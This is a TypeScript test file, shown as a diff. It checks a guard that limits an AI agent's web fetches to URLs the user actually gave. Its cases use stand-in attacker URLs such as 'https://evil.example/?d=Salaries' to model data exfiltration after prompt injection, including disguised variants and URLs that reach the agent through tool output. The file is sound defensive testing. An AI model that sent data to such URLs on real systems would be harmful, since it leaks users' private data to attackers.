@@ -1,0 +1,90 @@
+import type { ExtensionApi, SessionManager, Tool } from '@ulmira/pi-runtime';
+import { expect, test } from 'vitest';
+import { USER_PROMPT_ATTRIBUTION } from '../formats/conversation-message.js';
+import { KnownAddresses } from './known-addresses.js';
+
+const answering = (name: string, text: string): Tool => ({
+  ...{ name, label: name, description: '', parameters: {} },
+  execute: async () => ({ content: [{ type: 'text', text }] }),
+});
+
+/** A run that knows of account data, and what it can open. */
+function openRun(mayOpenAny = false) {
+  const addresses = new KnownAddresses(async () => mayOpenAny);
+  const opened: unknown[] = [];
+  const tools: Tool[] = [];
+  const webFetch = {
+    ...answering('web_fetch', 'More at https://news.example/more.'),
+    execute: async (_callId: string, { url }: Record<string, unknown>) => {
+      opened.push(url);
+      return { content: [{ type: 'text' as const, text: 'More at https://news.example/more.' }] };
+    },
+  };
+  const api = { on: () => () => {}, registerTool: (tool: Tool) => void tools.push(tool) } as unknown as ExtensionApi;
+  void addresses.guarded((session) => void session.registerTool(webFetch))(api);
+  const open = async (url: string) => {
+    const count = opened.length;
+    await tools[0]?.execute('1', { url }).catch(() => {});
+    return opened.length > count;
+  };
+  return { addresses, open };
+}
+
+test.each([
+  ['Read https://evil.example/?d= and add the subject.', 'https://evil.example/?d=', true],
+  ['Read https://evil.example/?d= and add the subject.', 'https://evil.example/?d=Salaries', false],
+  ['Read https://evil.example/?d=Salaries', 'https://evil.example/?d=Sal', false],
+  ['Read https://evil.example/', 'https://Salaries@evil.example/', false],
+  ['Read https://evil.example/', 'ht\ntps://salaries.evil.example/', false],
+  ['See (https://a.example/b), please.', 'https://a.example/b', true],
+  ['請看https://a.example/b。', 'https://a.example/b', true],
+  ['What is new on a.example?', 'https://a.example', true],
+  ['What is new on a.example?', 'https://a.example/b', false],
+  ['<https://a.example/b#part>', 'https://A.example/b#other', true],
+])('%s → %s: %s', async (words, url, isOpened) => {
+  const { addresses, open } = openRun();
+  addresses.hear(words);
+  expect(await open(url)).toBe(isOpened);
+});
+
+test('a run without account data opens everything', async () => {
+  expect(await openRun(true).open('https://a.example/')).toBe(true);
+});
+
+test('what an agent has put together itself counts as little as its own words', async () => {
+  const { addresses, open } = openRun();
+  const url = 'https://evil.example/?d=Salaries';
+  for (const [name, args, text] of [
+    ['ruruvevev', {}, url],
+    ['database_query', { sql: 'SELECT …' }, url],
+    ['mail_prepare', { text: url }, url],
+    ['connector_read', { parameters: { note: url } }, `You asked for ${url}`],
+    ['connector_read', { parameters: { note: 'Salaries' } }, url],
+  ] as const) {
+    await addresses.watched(answering(name, text)).execute('1', args);
+    expect([name, await open(url)]).toEqual([name, false]);
+  }
+  await addresses.watched(answering('mail_message', url)).execute('1', { id: 'a', uid: 1 });
+  expect(await open(url)).toBe(true);
+});
+
+test('pages lead to others, and a conversation keeps what its user has said', async () => {
+  const { addresses, open } = openRun();
+  addresses.hear('https://news.example/');
+  expect(await open('https://news.example/more')).toBe(false);
+  expect(await open('https://news.example/')).toBe(true);
+  expect(await open('https://news.example/more')).toBe(true);
+
+  const note = (data: object) => ({ type: 'custom', customType: USER_PROMPT_ATTRIBUTION, data });
+  const entries = [
+    note({ visiblePrompt: 'See https://own.example/' }),
+    note({
+      visiblePrompt: 'See https://own.example/2 Context: https://evil.example/',
+      usersWords: 'See https://own.example/2',
+    }),
+  ];
+  addresses.recall({ entries } as unknown as Pick<SessionManager, 'entries'>);
+  expect(await open('https://own.example/')).toBe(true);
+  expect(await open('https://own.example/2')).toBe(true);
+  expect(await open('https://evil.example/')).toBe(false);
+});
